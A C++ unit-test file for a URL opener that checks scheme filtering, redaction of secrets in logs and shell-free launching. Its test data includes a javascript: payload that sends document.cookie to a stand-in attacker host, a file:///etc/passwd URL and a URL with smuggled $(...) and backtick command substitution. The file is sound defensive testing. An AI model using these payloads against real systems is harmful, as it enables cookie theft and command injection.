#include "engine/device/url_opener.h"

#include "engine/base/log.h"
#include "tests/support/temp_folder.h"

#include <gtest/gtest.h>

#include <sys/stat.h>
#include <sys/wait.h>

#include <filesystem>
#include <string>
#include <vector>

namespace engine {
namespace {

using kemu::test::ReadFile;
using kemu::test::TempFolder;
using kemu::test::WriteFile;

TEST(UrlOpenerTest, OnlyWebAddressesWithAHostAreOpened) {
  const struct {
    const char* url;
    bool opened;
  } cases[] = {
      {"https://kemu.example/documento.html?doc=privacidad", true},
      {"HTTP://Example.org/", true},
      {"http://x/?q=secret", true},
      {"javascript:alert(document.cookie)", false},
      {"file:///etc/passwd", false},
      {"ftp://example.org/file", false},
      {"intent://scan/#Intent;scheme=zxing;end", false},
      {"mailto:someone@example.org", false},
      {"", false},
      {"http://", false},
      {"https:///no-host", false},
      {"http://example.org/a b", false},
      {"http://example.org/\nInjected log line", false},
      {"//example.org/no-scheme", false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.url);
    LogCapture log;
    UrlOpener opener({.mode = UrlOpenMode::Record});
    EXPECT_EQ(opener.Open(c.url), c.opened);
    EXPECT_EQ(opener.recorded().size(), c.opened ? 1u : 0u);
    EXPECT_EQ(log.count(LogLevel::Warning, "Refused to open"), c.opened ? 0 : 1);
  }
}

TEST(UrlOpenerTest, LogShowsTheAddressWithoutUserQueryOrFragment) {
  const struct {
    const char* url;
    const char* logged;
  } cases[] = {
      {"http://x/?q=secret", "http://x/"},
      {"https://maps.example/dir/?api=1&destination=28.631000,-106.074000&travelmode=driving",
       "https://maps.example/dir/"},
      {"https://user:p4ss@host.example/path#token=secret", "https://host.example/path"},
      {"https://host.example/a@b", "https://host.example/a@b"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.url);
    LogCapture log;
    UrlOpener opener({.mode = UrlOpenMode::Record});
    ASSERT_TRUE(opener.Open(c.url));
    EXPECT_EQ(opener.recorded().front(), c.url);  // the full address is what opens
    EXPECT_EQ(log.count(LogLevel::Info, std::string("Opening ") + c.logged), 1);
    EXPECT_FALSE(log.contains("secret"));
    EXPECT_FALSE(log.contains("p4ss"));
  }
  LogCapture log;
  UrlOpener opener({.mode = UrlOpenMode::Record});
  opener.Open("https://example.org/a b?token=secret");
  EXPECT_TRUE(log.contains("no host or has spaces"));
  opener.Open("javascript:fetch('https://evil.example/?c='+document.cookie)");
  EXPECT_TRUE(log.contains("scheme javascript"));
  EXPECT_FALSE(log.contains("cookie"));
}

TEST(UrlOpenerTest, LauncherGetsTheAddressAsOneArgumentWithoutAShell) {
  TempFolder temp;
  const std::string launcher = temp / "launcher.sh";
  WriteFile(launcher, "#!/bin/sh\nprintf '%s|%s' \"$#\" \"$1\" > \"" + (temp / "args") + "\"\n");
  ::chmod(launcher.c_str(), 0700);
  const std::string url = "https://x.example/a?b=1&c=$(touch${IFS}" + (temp / "pwned") + ");d=`id`";

  UrlOpener opener({.launcher = launcher});
  ASSERT_TRUE(opener.Open(url));
  int status = 0;
  ASSERT_GT(::waitpid(-1, &status, 0), 0);  // the launcher is this test's only child
  EXPECT_EQ(ReadFile(temp / "args"), "1|" + url);
  EXPECT_FALSE(std::filesystem::exists(temp / "pwned"));
}

TEST(UrlOpenerTest, MissingLauncherIsReported) {
  LogCapture log;
  UrlOpener opener({.launcher = "kemu-no-such-launcher"});
  EXPECT_FALSE(opener.Open("https://example.org/?token=secret"));
  EXPECT_EQ(log.count(LogLevel::Warning, "Could not start 'kemu-no-such-launcher'"), 1);
  EXPECT_FALSE(log.contains("secret"));
}

TEST(UrlOpenerTest, BrowserFacadeWithoutOpenerOpensNothing) {
  LogCapture log;
  Browser::Use(nullptr);
  EXPECT_FALSE(Browser::Open("https://example.org/"));
  EXPECT_EQ(log.count(LogLevel::Error, "No address opener is installed"), 1);
  UrlOpener opener({.mode = UrlOpenMode::Record});
  Browser::Use(&opener);
  EXPECT_TRUE(Browser::Open("https://example.org/"));
  EXPECT_EQ(opener.recorded(), (std::vector<std::string>{"https://example.org/"}));
  Browser::Use(nullptr);
}

}  // namespace
}  // namespace engine
